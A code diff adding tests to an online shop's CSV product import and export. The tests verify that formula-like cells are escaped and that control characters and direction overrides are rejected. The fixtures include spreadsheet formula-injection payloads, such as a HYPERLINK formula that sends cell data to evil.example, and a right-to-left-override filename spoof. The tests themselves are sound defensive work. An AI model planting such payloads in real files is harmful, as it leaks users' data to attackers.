@@ -2,6 +2,7 @@ import { afterAll, beforeAll, describe, expect, it } from 'vitest';
 import { bumpCatalogueVersion, catalogueVersion } from '../src/db/repositories/catalogue.ts';
 import { HttpError } from '../src/errors.ts';
 import { auditEntries, type Actor } from '../src/owner/audit.ts';
+import { parseCsv } from '../src/owner/csv.ts';
 import { applyImport, exportCsv, previewImport } from '../src/owner/product-import.ts';
 import { APP_TOKEN, startTestShop, type TestShop } from './helpers.ts';
 
@@ -152,6 +153,77 @@ describe('the CSV import', () => {
     const preview = await previewImport(shop.shop.db, utf8(csv));
     const total = (await shop.shop.db.selectFrom('products').select('id').execute()).length;
     expect(preview.counts).toEqual({ create: 0, update: 0, unchanged: total, error: 0 });
+  });
+});
+
+describe('cells a spreadsheet would run', () => {
+  it('are exported as text after an apostrophe and read back to the same text', async () => {
+    const texts: [string, string][] = [
+      ['=HYPERLINK("http://evil.example/?x="&A1,"click")', 'düz'],
+      ['+SUM(1;2)', '-2+3'],
+      ['@cmd', "'=zaten kaçışlı"],
+      ["'Tis bir ad", '=1+1\nikinci satır'],
+    ];
+    const ids = [11, 12, 13, 14];
+    for (const [i, [name, description]] of texts.entries())
+      await shop.shop.db
+        .updateTable('products')
+        .set({ name, description })
+        .where('id', '=', ids[i])
+        .execute();
+
+    const csv = await exportCsv(shop.shop.db);
+    const { records } = parseCsv(csv.slice(1));
+    const cells = new Map(records.map((r) => [r.fields[0], r.fields.slice(1, 3)]));
+    expect(ids.map((id) => cells.get(String(id)))).toEqual([
+      ['\'=HYPERLINK("http://evil.example/?x="&A1,"click")', 'düz'],
+      ["'+SUM(1;2)", "'-2+3"],
+      ["'@cmd", "''=zaten kaçışlı"],
+      ["'Tis bir ad", "'=1+1\nikinci satır"],
+    ]);
+    // No other cell of the whole file starts a formula.
+    for (const r of records) for (const f of r.fields) expect(f).not.toMatch(/^[=+\-@\t\r]/);
+
+    const stored = await shop.shop.db
+      .selectFrom('products')
+      .select(['name', 'description'])
+      .where('id', 'in', ids)
+      .orderBy('id')
+      .execute();
+    expect(stored.map((p) => [p.name, p.description])).toEqual(texts);
+    const again = await previewImport(shop.shop.db, utf8(csv));
+    expect(again.counts).toMatchObject({ update: 0, create: 0, error: 0 });
+    await applyImport(shop.shop, OWNER, utf8(csv), again.digest);
+    expect(await exportCsv(shop.shop.db)).toBe(csv);
+
+    // A hand-written file's formula is stored as the text it is, and leaves inert.
+    const typed = 'id,name\n15,"=HYPERLINK(""http://evil.example/"",""x"")"\n';
+    await applyImport(shop.shop, OWNER, utf8(typed), (await previewImport(shop.shop.db, utf8(typed))).digest);
+    expect((await exportCsv(shop.shop.db)).split('\r\n').find((l) => l.startsWith('15,'))).toMatch(
+      /^15,"'=HYPERLINK\(""http/,
+    );
+  });
+});
+
+describe('the stored-text rule in the import', () => {
+  it('refuses controls, DEL and direction overrides, naming the column; line breaks only in descriptions', async () => {
+    const cases: [string, string, string | null][] = [
+      ['name', 'Süt\u0085', 'name holds control characters'],
+      ['name', 'Süt \u009b31m', 'name holds control characters'],
+      ['name', 'Süt\u202egnp.exe', 'name holds control characters'],
+      ['name', 'Süt\u2066x\u2069', 'name holds control characters'],
+      ['name', 'Sü\u001bt', 'name holds control characters'],
+      ['name', 'Sü\u007ft', 'name holds control characters'],
+      ['unit', 'k\ng', 'unit holds control characters'],
+      ['description', 'iki\r\nsatır\tve sekme', null],
+      ['description', 'zil\u0007', 'description holds control characters'],
+      ['description', 'ters \u202d', 'description holds control characters'],
+    ];
+    for (const [column, value, error] of cases) {
+      const file = `id,${column}\n1,"${value}"\n`;
+      const [row] = (await previewImport(shop.shop.db, utf8(file))).rows;
+      expect(row.errors ?? null, `${column} ${JSON.stringify(value)}`).toEqual(error ? [error] : null);
+    }
   });
 });
 
